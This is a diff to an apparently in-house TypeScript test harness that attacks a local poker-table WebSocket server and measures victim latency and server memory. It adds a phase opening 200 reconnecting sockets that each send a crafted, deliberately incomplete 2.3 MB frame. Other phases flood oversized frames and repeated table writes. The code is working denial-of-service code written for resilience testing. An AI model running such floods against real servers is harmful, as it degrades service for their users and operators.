@@ -139,11 +139,48 @@ function runAttack({ attack, secretHex, attackers }: AttackPlan): () => void {
       return flood(10, (i) => tokenOf(attackers[i]), () => underLimit);
     case 3:
       return flood(10, () => null, () => big);
+    case 5:
+      return halfSentFrames();
     default:
       return flood(10, (i) => tokenOf(attackers[i % 3]), (i, n) =>
         JSON.stringify({ t: 'write', id: n + 1, op: 'update', path: `tables/${TABLE}/tablePlayers/${attackers[i % 3]}`, data: { earningRake: n % 2 === 0 } }),
       );
   }
+}
+
+/**
+ * 200 sockets from five addresses, each sending 2,299,000 bytes of a 2,300,000-byte frame and
+ * no hello, opened again whenever the server lets one go.
+ */
+function halfSentFrames(): () => void {
+  let running = true;
+  const header = Buffer.alloc(14);
+  header[0] = 0x81;
+  header[1] = 0x80 | 127;
+  header.writeBigUInt64BE(2_300_000n, 2);
+  const body = Buffer.concat([header, Buffer.alloc(2_299_000, 0x78)]);
+  const loops = Array.from({ length: 200 }, async (_, i) => {
+    while (running) {
+      const ws = new WebSocket(ORIGIN, { localAddress: `127.0.0.${(i % 5) + 1}` });
+      ws.on('error', () => undefined);
+      const opened = await new Promise<boolean>((resolve) => ws.once('open', () => resolve(true)).once('error', () => resolve(false)));
+      if (opened) {
+        (ws as unknown as { _socket: import('node:net').Socket })._socket.write(body);
+        await new Promise((resolve) => ws.once('close', resolve));
+      }
+      await sleep(50);
+    }
+  });
+  return () => {
+    running = false;
+    void Promise.all(loops);
+  };
+}
+
+/** The server's resident memory in MB, from /proc. */
+function residentMb(pid: number): number {
+  const match = /VmRSS:\s+(\d+) kB/.exec(readFileSync(`/proc/${pid}/status`, 'utf8'));
+  return match ? Number(match[1]) / 1024 : NaN;
 }
 
 /** Starts an attack in a child process; the function stops it. */
@@ -199,20 +236,24 @@ async function main(): Promise<void> {
       ['10 signed-in sockets sending 1.15 MB frames', 2],
       ['10 sockets, not signed in, sending 2.35 MB frames', 3],
       ['3 seated users on 10 sockets toggling earningRake', 4],
+      ['200 sockets from 5 addresses, each half-sending a 2.3 MB frame, no hello', 5],
     ];
     console.log(`victim table, dealer acting every 500 ms; ${SECONDS} s per phase; server of ${REPO}`);
-    console.log('| phase | p50 ms | p99 ms | max ms | changes seen | frames/s to a victim phone | KB/s to a victim phone |');
-    console.log('|---|---|---|---|---|---|---|');
+    console.log('| phase | p50 ms | p99 ms | max ms | changes seen | frames/s to a victim phone | KB/s to a victim phone | server RSS, most MB |');
+    console.log('|---|---|---|---|---|---|---|---|');
     for (const [name, attack] of phases) {
       const stop = attack === null ? async () => undefined : attackProcess({ attack, secretHex: secret.toString('hex'), attackers });
       await sleep(attack === null ? 0 : 2000);
+      let rss = residentMb(server.pid!);
+      const sampler = setInterval(() => (rss = Math.max(rss, residentMb(server.pid!))), 200);
       const { delays, bystander } = await victimDelays(tokenOf(dealer), dealer, tokenOf(victim), SECONDS);
+      clearInterval(sampler);
       await stop();
       const frames = bystander.frames / SECONDS;
       const kb = bystander.bytes / 1024 / SECONDS;
       bystander.ws.terminate();
       const f = (n: number) => n.toFixed(1);
-      console.log(`| ${name} | ${f(percentile(delays, 50))} | ${f(percentile(delays, 99))} | ${f(delays.at(-1) ?? NaN)} | ${delays.length} | ${f(frames)} | ${f(kb)} |`);
+      console.log(`| ${name} | ${f(percentile(delays, 50))} | ${f(percentile(delays, 99))} | ${f(delays.at(-1) ?? NaN)} | ${delays.length} | ${f(frames)} | ${f(kb)} | ${rss.toFixed(0)} |`);
       // The server settles before the next phase: sockets close, memory is given back.
       await sleep(3000);
     }
